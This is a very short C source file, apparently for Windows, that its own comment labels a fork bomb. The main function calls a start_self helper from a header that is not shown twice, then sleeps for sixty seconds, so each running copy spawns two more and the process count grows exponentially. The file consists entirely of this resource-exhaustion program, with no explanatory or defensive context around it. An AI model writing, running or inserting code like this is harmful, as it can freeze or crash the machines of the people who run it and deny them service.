/* A fork bomb: every copy starts two more copies of itself, then waits. */
#include "start_self.h"

int main(void)
{
    start_self(NULL, 0);
    start_self(NULL, 0);
    Sleep(60000);
    return 0;
}
